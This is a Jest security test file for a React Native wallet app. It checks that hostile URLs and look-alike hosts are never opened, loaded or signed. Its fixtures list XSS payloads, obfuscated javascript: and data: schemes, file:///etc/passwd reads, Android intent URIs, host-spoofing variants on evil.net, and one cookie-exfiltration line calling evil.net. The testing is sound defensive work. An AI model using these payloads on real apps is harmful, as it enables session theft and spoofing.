// Addresses from outside the app, of every disguise: none is opened outside the app or loaded
// as a face, and none that only looks like the face's host is taken for it.
import React from 'react';
import { Linking, Platform } from 'react-native';

import { onPhones } from '../../jest/platformGates';
import { sceneRoute } from '../../jest/sceneRoute';
import { openExternal } from '../../src/device/linking';
import { frameAddress, originOf } from '../../src/device/WebFrame.types';
import { setLanguage } from '../../src/i18n';
import { faceBody, pictureHtml } from '../../src/screens/wallet/bridge';
import { KovelViewScreen } from '../../src/screens/wallet/KovelViewScreen';
import { reportFigures } from '../node/support/figures';

import { faceOf } from './face';
import {
  faultyApp,
  isWeb,
  lib,
  ownTicket,
  renderScreen,
  settle,
  shows,
  testEnv,
  watch,
  type FaultyApp,
  type Watch,
} from './support';

// A browser's page has no system opener; nothing may reach React Native's there either.
if (isWeb) jest.spyOn(Linking, 'openURL').mockResolvedValue(undefined);

/**
 * The afterAll that prints the lines is registered here, as the module loads. The platform's name
 * in the suite's title tells the same figures apart when they are measured on several platforms.
 */
const figures = reportFigures(`addresses (${Platform.OS})`);

/**
 * Each entry must be refused by everything the first test asks, so an acceptable address added
 * here would fail it. A URL parser drops tabs and line breaks wherever they stand, as well as
 * leading spaces and control characters, so 'java\tscript:alert(1)' is still a javascript: address
 * once parsed. The last ten are web addresses spoilt by blanks or control characters, or lacking a
 * scheme or a host.
 */
const hostile = [
  'javascript:alert(1)',
  'JavaScript:alert(document.cookie)',
  'JAVASCRIPT:alert(1)',
  'jAvAsCrIpT:alert(1)',
  ' javascript:alert(1)',
  '   javascript:alert(1)',
  '\tjavascript:alert(1)',
  '\njavascript:alert(1)',
  '\u0000javascript:alert(1)',
  '\u00a0javascript:alert(1)',
  'java\tscript:alert(1)',
  'java\nscript:alert(1)',
  'java\rscript:alert(1)',
  'javascript:alert(1)//http://example.com',
  'javascript://https://example.com/%0Aalert(1)',
  'javascript:fetch("https://evil.net/"+document.cookie)',
  'data:text/html,<script>alert(1)</script>',
  'DATA:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==',
  'data:text/html,<a href="http://example.com">http</a>',
  ' data:text/html,x',
  'file:///etc/passwd',
  'FILE:///data/data/com.zorla/shared_prefs',
  'file://localhost/etc/hosts',
  'File:/sdcard/DCIM',
  'intent://scan/#Intent;scheme=http;package=com.evil;end',
  'INTENT://x#Intent;end',
  'intent:#Intent;action=android.intent.action.VIEW;S.browser_fallback_url=http://x;end',
  ' intent://x#Intent;end',
  'vbscript:msgbox(1)',
  'blob:https://example.com/9b1d-4f',
  'content://com.android.contacts/contacts',
  'market://details?id=com.evil',
  'zorla://wallet?next=http://x',
  'tel:+525512345678',
  'sms:+525512345678?body=http://x',
  'ftp://example.com/file',
  'https://exa\tmple.com/',
  'https://example.com/\n',
  'https://example.com/\r\njavascript:alert(1)',
  'http://exa mple.com/',
  ' https://example.com/',
  '\thttps://example.com/',
  'https://example.com/\u0000',
  '//example.com/path',
  'example.com',
  'http://',
];

/** Addresses that are plain web addresses, made to look like the face's host. */
function lookAlikes(faceAddress: string): string[] {
  const { host, hostname, protocol } = new URL(faceAddress);
  return [
    `${protocol}//${hostname}.evil.net/faces/rally.html`,
    `${protocol}//${host}.evil.net/faces/rally.html`,
    `${protocol}//${host}@evil.net/faces/rally.html`,
    `${protocol}//${hostname}@evil.net:${new URL(faceAddress).port}/faces/rally.html`,
    `${protocol}//user:pass@evil.net/${host}/faces/rally.html`,
    `${protocol}//evil.net/${host}/faces/rally.html`,
    `${protocol}//evil.net/?next=${faceAddress}`,
    `${protocol}//evil.net/#${faceAddress}`,
    `${protocol}//${hostname}-evil.net/faces/rally.html`,
    `${protocol}//evil${hostname}/faces/rally.html`,
    `https://example.com.evil.net/`,
    `https://example.com@evil.net/`,
  ];
}

// React Native's opener: the app's own, and on phones the one the web view uses by itself.
const opened = () => jest.mocked(Linking.openURL).mock.calls.map(([url]) => url);

/**
 * `app` and `ticket` are made once and shared by all the tests, while `seen` is replaced before
 * each one.
 */
let app: FaultyApp;
let ticket: any;
let seen: Watch;

// The ticket is asked of the app, so the app must be up first.
beforeAll(async () => {
  setLanguage('es');
  app = await faultyApp();
  ticket = await ownTicket(app);
});
// When the set-up fails before `app` is assigned, the optional call keeps this hook from adding an
// error of its own.
afterAll(() => app?.close());
// Clearing forgets the recorded calls but keeps the mocks' implementations, so `opened()` tells
// only what the current test opened.
beforeEach(() => {
  jest.clearAllMocks();
  seen = watch();
});
afterEach(() => {
  lib.cleanup?.();
  seen.stop();
});

/**
 * These totals run across tests and are read by the last one. The 46 addresses are counted once
 * here and once more where the test that follows them from a face runs, which makes 92.
 */
let tried = 0;
let openedCount = 0;
let loaded = 0;

describe('hostile addresses', () => {
  // %j writes the address as JSON, so tabs, line breaks and null characters stay visible in the
  // test's name.
  it.each(hostile)('%j is neither opened nor loaded', async (address) => {
    tried += 1;
    await expect(openExternal(address)).resolves.toBe(false);
    // as a face's page or as its picture
    const asPage = faceBody(address, '');
    const asPicture = faceBody('native://image', address);
    // Counted before the assertion, so that a failure still shows in the printed figure; an
    // address accepted both as page and as picture counts once.
    if (asPage.kind !== 'none' || asPicture.kind !== 'none') loaded += 1;
    expect([asPage.kind, asPicture.kind, pictureHtml(address)]).toEqual([
      'none',
      'none',
      undefined,
    ]);
    // and a frame handed it loads nothing but a web page (or an empty one)
    const framed = frameAddress(address);
    expect(framed === 'about:blank' || /^https?:\/\//.test(framed)).toBe(true);
    openedCount += opened().length;
    expect(opened()).toEqual([]);
  });

  onPhones.it('followed from a face, none is opened and the face stays', async () => {
    const r = renderScreen(<KovelViewScreen route={sceneRoute('kovelView', { kovel: ticket })} />);
    const face = await faceOf(r);
    face.load();
    // All the addresses are followed without a pause between them. The wait afterwards gives a
    // late opening time to be recorded, since there is no event to wait for when nothing should
    // happen.
    for (const address of hostile) face.navigate(address);
    await settle(100);
    tried += hostile.length;
    openedCount += opened().length;
    expect(opened()).toEqual([]);
    expect(face.shownUrl()).toBe(face.address);
    expect(shows(r, 'kovel-face')).toBe(true);
    expect(seen.errors()).toEqual([]);
  });
});

let lookAlikesTried = 0;
let takenForFace = 0;
let signed = 0;

describe('addresses that look like the face’s host', () => {
  const faceAddress = () => `${testEnv.platformUrl}/faces/rally.html`;

  it('get no signature for the asset host', () => {
    const asset = `${testEnv.platformUrl}/kovelic/assets/tickets/verde.png`;
    // The genuine asset must be signed first; otherwise the loop below would also pass if nothing
    // were ever signed.
    expect(app.qn.UserManager.encodeAssetProvider(asset)).toContain('signature=');
    for (const address of lookAlikes(faceAddress())) {
      lookAlikesTried += 1;
      const result = app.qn.UserManager.encodeAssetProvider(address);
      // An address that gets no signature comes back unchanged, so any difference counts as
      // signed.
      if (result !== address) signed += 1;
      expect(result).toBe(address);
    }
  });

  onPhones.it(
    'are not taken for the face: each opens outside, the face stays, nothing is answered there',
    async () => {
      const r = renderScreen(
        <KovelViewScreen route={sceneRoute('kovelView', { kovel: ticket })} />,
      );
      const face = await faceOf(r);
      face.load();
      for (const address of lookAlikes(face.address)) {
        face.navigate(address);
        await settle(0);
        // The message claims the look-alike's own origin. Where `originOf` yields nothing, as it
        // may for an address that does not parse, the string 'null' stands in, which is how
        // browsers write an opaque origin.
        face.send(JSON.stringify({ name: 'kovel.init' }), { origin: originOf(address) || 'null' });
        const stayed = face.shownUrl() === face.address;
        if (!stayed) takenForFace += 1;
        // The address is on both sides of the comparison so that a failure names it.
        expect({ address, stayed }).toEqual({ address, stayed: true });
      }
      await settle(100);
      expect(face.answers()).toEqual([]);
      // a look-alike that parses is still another web address: it may only open outside
      expect(opened().filter((url) => !lookAlikes(face.address).includes(url))).toEqual([]);
    },
  );
});

// Jest runs tests in the order they are declared, so this one must stay last for the totals to be
// complete.
it('counts every address', () => {
  expect({ openedCount, loaded, takenForFace, signed }).toEqual({
    openedCount: 0,
    loaded: 0,
    takenForFace: 0,
    signed: 0,
  });
  figures.add(
    `${tried} hostile addresses tried, ${openedCount} opened outside the app, ${loaded} loaded as a face`,
  );
  figures.add(
    `${lookAlikesTried} look-alike hosts tried: ${takenForFace} taken for the face, ${signed} given the asset signature`,
  );
});
